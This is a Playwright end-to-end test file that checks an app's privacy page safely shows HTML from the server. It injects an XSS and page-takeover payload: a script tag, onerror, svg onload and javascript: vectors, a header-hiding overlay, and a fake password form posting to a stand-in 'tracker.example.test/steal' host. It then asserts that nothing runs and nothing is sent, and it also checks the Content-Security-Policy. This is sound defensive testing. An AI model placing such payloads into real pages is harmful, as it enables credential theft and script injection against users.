/*
 * Puts one piece of server HTML into the sandbox's answer, opens the privacy page on it and looks
 * for effects in the page, in a window variable and on the network. The request listener and the
 * replaced answer are both set before the page opens, so a request sent during rendering is seen
 * as well. The second test reads the policy that the app's own page carries.
 */
import type { Page } from "@playwright/test";
import { expect, test } from "./fixtures";
import { openInLanguage, textsOf } from "./flight_steps";

// Server HTML that tries to take the page over, shown on the privacy page in English and Arabic: a style that
// hides the app's header, a fake sign-in form, a tracking picture, a script and event handlers. Nothing of it
// shows active, and nothing is sent anywhere.

const TRACKER = "tracker.example.test";
/**
 * Each active part writes a different word to the same window variable, so a failing check names
 * the one that ran, for example "onerror" for the broken picture.
 */
const PAYLOAD =
  "<style>ion-header{display:none!important}</style>" +
  '<p style="position:fixed;inset:0;z-index:99999;background:red">We never sell your data.</p>' +
  `<form action="http://${TRACKER}/steal" method="post"><label>Password</label>` +
  '<input type="password" name="password"><button type="submit">Sign in</button></form>' +
  `<img src="http://${TRACKER}/pixel.gif" alt="pixel">` +
  "<script>window.__payloadRan = 'script'</script>" +
  '<img src="x" onerror="window.__payloadRan = \'onerror\'">' +
  "<svg onload=\"window.__payloadRan = 'svg'\"></svg>" +
  "<a href=\"javascript:window.__payloadRan = 'link'\">more</a>" +
  "<iframe src=\"javascript:parent.__payloadRan = 'frame'\"></iframe>";

async function openPrivacy(page: Page, lang: string): Promise<void> {
  await openInLanguage(page, lang, "/e2e/harness/index.html?page=content");
  await expect(page.locator("#content-harness")).toBeVisible();
  await page.getByRole("button", { name: textsOf(lang)("privacy_policy"), exact: true }).click();
}

test("a page-takeover payload shows as plain text and sends nothing", async ({ page, sandbox }, info) => {
  const sent: string[] = [];
  page.on("request", (request) => {
    if (request.url().includes(TRACKER)) sent.push(request.url());
  });
  // The body is a JSON string literal, so the payload's quotes arrive escaped and parse back to
  // the same HTML.
  await sandbox.fault("api/CmService/AboutUs", "status", { status: 200, body: JSON.stringify(PAYLOAD) });
  await openPrivacy(page, info.project.name);

  const privacy = page.locator("#content-page-PrivacyPolicy");
  await expect(privacy.getByText("We never sell your data.")).toBeVisible();
  await expect(page.locator("ion-nav > .ion-page:not(.ion-page-hidden) ion-header")).toBeVisible();
  await expect(page.getByRole("button", { name: "Sign in" })).toHaveCount(0);
  const content = privacy.locator(".server-html");
  await expect(
    content.locator("style, [style], form, input, button, img, iframe, script, [onload]"),
  ).toHaveCount(0);
  // The link's words stay readable; only its target has to be gone.
  await expect(content.getByText("more")).not.toHaveAttribute("href", /.*/);
  // Picture errors and load handlers fire asynchronously, so the two checks for "nothing happened"
  // wait a moment before they mean anything.
  await page.waitForTimeout(300);
  expect(await page.evaluate(() => (window as { __payloadRan?: string }).__payloadRan)).toBeUndefined();
  expect(sent).toEqual([]);
});

test("the app's page carries its Content-Security-Policy as a meta tag and a header", async ({ page }) => {
  const response = await page.goto("/");
  const header = (await response?.allHeaders())?.["content-security-policy"] ?? "";
  expect(header).toContain("script-src 'self'");
  // Checked on the header alone, because browsers ignore frame-ancestors in a meta tag.
  expect(header).toContain("frame-ancestors 'none'");
  const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content");
  expect(meta).toContain("script-src 'self'");
  expect(meta).toContain("frame-src 'self'");
});
